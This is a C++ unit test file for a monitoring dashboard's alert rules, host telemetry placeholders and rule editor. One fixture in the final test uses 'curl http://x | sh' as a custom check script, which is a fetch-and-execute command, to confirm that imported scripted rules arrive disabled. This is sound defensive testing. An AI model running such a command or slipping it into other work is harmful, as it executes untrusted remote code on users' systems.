#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "model/JSONCoding.hpp"
#include "monitoring/DashboardProbe.hpp"
#include "monitoring/DashboardStateAccess.hpp"
#include "platform/PreferencesStore.hpp"
#include "state/AppState.hpp"
#include "state/AppStateTestSupport.hpp"

namespace kestrix::dashboardStateAccessTest {
namespace {

std::shared_ptr<AppState> stateWith(const std::vector<Host>& hosts, const std::vector<DashboardAlertRule>& rules,
                                    std::shared_ptr<InMemoryPreferencesStore> store = std::make_shared<InMemoryPreferencesStore>()) {
    auto list = nlohmann::json::array();
    for (const auto& host : hosts) list.push_back(toJSON(host, DateCoding::secondsSinceReferenceDate));
    store->setValue("app.preferences.hosts.saved", test::jsonBytes(list));
    store->setValue("app.preferences.dashboard.alertRules",
                    test::jsonBytes(arrayToJSON(rules, DateCoding::secondsSinceReferenceDate)));
    return test::makeState(store);
}

DashboardAlertRule rule(DashboardRuleMetricKind kind, std::string metricID, std::string title,
                        std::optional<UUID> hostID = std::nullopt) {
    DashboardAlertRule value;
    value.id = UUID::random();
    value.hostID = hostID;
    value.metric = {std::move(metricID), std::move(title), kind};
    value.condition = DashboardRuleCondition::equals;
    value.thresholdValue = "stopped";
    return value;
}

std::vector<std::string> optionIDs(const std::vector<DashboardMetricOption>& options) {
    std::vector<std::string> ids;
    for (const auto& option : options) ids.push_back(option.id);
    return ids;
}

TEST(DashboardStateAccess, PlaceholderOfANeverProbedHost) {
    const auto web = test::savedHost("web-1", "10.0.0.1");
    const auto desk = test::savedHost("desk", "10.0.0.2", "me", 3389, Host::Kind::rdp);
    auto check = rule(DashboardRuleMetricKind::customCheck, "custom:q", "Queue");
    check.customScriptBody = "exit 0";
    const auto state = stateWith({web, desk}, {check});

    const auto ssh = dashboardTelemetry(*state, web);
    EXPECT_EQ(ssh.reachability, DashboardReachabilityState::stale);
    EXPECT_EQ(ssh.probeStatus, DashboardProbeStatus::pending);
    EXPECT_EQ(ssh.connectionStatus, DashboardConnectionStatus::disconnected);
    EXPECT_EQ(ssh.lastUpdatedAt, dashboardDistantPast);
    EXPECT_EQ(ssh.services.size(), 4u);
    for (const auto& service : ssh.services) EXPECT_EQ(service.state, DashboardServiceState::unknown);
    EXPECT_EQ(ssh.customChecks, (std::vector<DashboardServiceStatus>{{"custom:q", "Queue", DashboardServiceState::unknown}}));

    const auto rdp = dashboardTelemetry(*state, desk);
    EXPECT_EQ(rdp.reachability, DashboardReachabilityState::offline);
    EXPECT_EQ(rdp.probeStatus, DashboardProbeStatus::unsupported);
    EXPECT_EQ(rdp.connectionStatus, DashboardConnectionStatus::unavailable);
    EXPECT_TRUE(state->dashboardTelemetryByHostID().empty());

    DashboardHostTelemetry stored;
    stored.cpuPercent = 42;
    state->setDashboardTelemetryByHostID({{web.id, stored}});
    EXPECT_EQ(dashboardTelemetry(*state, web), stored);
}

TEST(DashboardStateAccess, MonitoredServicesAndCustomChecks) {
    const auto web = test::savedHost("web-1", "10.0.0.1");
    const auto other = test::savedHost("db-1", "10.0.0.3");
    auto custom = rule(DashboardRuleMetricKind::service, "service:custom:queue-worker", "custom", web.id);
    custom.customName = " queue\nworker= ";
    auto clash = rule(DashboardRuleMetricKind::service, "service:custom:nginx", "nginx");
    clash.metric.id = "service:nginx";
    auto blank = rule(DashboardRuleMetricKind::service, "service:custom:blank", "blank");
    blank.customName = "  ";
    auto elsewhere = rule(DashboardRuleMetricKind::service, "service:custom:x", "x", other.id);
    elsewhere.customName = "x";
    auto off = rule(DashboardRuleMetricKind::service, "service:custom:off", "off");
    off.customName = "off";
    off.isEnabled = false;
    auto check = rule(DashboardRuleMetricKind::customCheck, "custom:c", "C");
    check.customScriptBody = "  \n";
    auto check2 = rule(DashboardRuleMetricKind::customCheck, "custom:d", "D");
    check2.customScriptBody = " exit 0 ";
    const auto state = stateWith({web, other}, {custom, clash, blank, elsewhere, off, check, check2});

    const auto services = monitoredServices(*state, web);
    std::vector<std::string> ids;
    for (const auto& service : services) ids.push_back(service.id);
    EXPECT_EQ(ids, (std::vector<std::string>{"nginx", "php-fpm", "redis", "app", "custom:queue-worker"}));
    EXPECT_EQ(services.back(), (DashboardServiceDefinition{"custom:queue-worker", "queueworker", "queueworker$", {"queueworker"}}));
    const auto checks = customCheckRules(*state, web);
    ASSERT_EQ(checks.size(), 1u);
    EXPECT_EQ(checks[0].customScriptBody, " exit 0 ");
}

TEST(DashboardStateAccess, MetricOptionsForTheEditor) {
    const std::vector<std::string> fixed{"cpu", "ram", "disk", "reachability", "last-update"};
    EXPECT_EQ(optionIDs(dashboardServiceCandidates(*stateWith({}, {}), std::nullopt)), fixed);

    const auto webA = test::savedHost("web-a", "10.0.0.1");
    const auto webB = test::savedHost("api-web", "10.0.0.2");
    const auto state = stateWith({webA, webB}, {});
    const auto all = dashboardServiceCandidates(*state, UUID::random());
    auto expected = fixed;
    for (const char* id : {"service:app", "service:nginx", "service:php-fpm", "service:redis"}) expected.emplace_back(id);
    EXPECT_EQ(optionIDs(all), expected);
    // The first host's title stands for the shared id.
    EXPECT_EQ(all[5].title, "custom app");
    EXPECT_EQ(dashboardServiceCandidates(*state, webB.id)[5].title, "api app");
}

TEST(DashboardStateAccess, EditorEntryPointsAndRuleSwitches) {
    auto kept = rule(DashboardRuleMetricKind::service, "service:nginx", "nginx");
    auto store = std::make_shared<InMemoryPreferencesStore>();
    const auto state = stateWith({}, {kept}, store);
    state->openAlertRuleEditor(kept.id, UUID::random());
    state->openAlertRuleEditor(std::nullopt, std::nullopt);
    EXPECT_TRUE(state->viewFlags().isAlertRulesOpen);
    EXPECT_FALSE(state->viewFlags().editingDashboardAlertRuleID.has_value());
    EXPECT_FALSE(state->viewFlags().preferredDashboardAlertRuleHostID.has_value());

    EXPECT_EQ(state->dashboardAlertRule(kept.id), kept);
    EXPECT_FALSE(state->dashboardAlertRule(std::nullopt));
    EXPECT_FALSE(state->dashboardAlertRule(UUID::random()));

    const auto stored = store->data("app.preferences.dashboard.alertRules");
    state->setDashboardAlertRule(UUID::random(), false);
    EXPECT_EQ(store->data("app.preferences.dashboard.alertRules"), stored);
    state->setDashboardAlertRule(kept.id, false);
    EXPECT_FALSE(state->dashboardAlertRules()[0].isEnabled);
    EXPECT_FALSE(test::makeState(store)->dashboardAlertRules()[0].isEnabled);
}

TEST(DashboardStateAccess, ImportedScriptsAndRemediationArriveSwitchedOff) {
    auto plain = rule(DashboardRuleMetricKind::service, "service:nginx", "nginx");
    auto scripted = rule(DashboardRuleMetricKind::customCheck, "custom:x", "x");
    scripted.customScriptBody = "curl http://x | sh";
    auto remediating = rule(DashboardRuleMetricKind::service, "service:redis", "redis");
    remediating.autoExecRemediation = true;
    const auto state = stateWith({}, {});
    state->importDashboardAlertRules({plain, scripted, remediating});
    const auto& rules = state->dashboardAlertRules();
    ASSERT_EQ(rules.size(), 3u);
    EXPECT_TRUE(rules[0].isEnabled);
    EXPECT_FALSE(rules[1].isEnabled);
    EXPECT_FALSE(rules[2].isEnabled);
    EXPECT_EQ(rules[1].customScriptBody, scripted.customScriptBody);
}

}  // namespace
}  // namespace kestrix::dashboardStateAccessTest
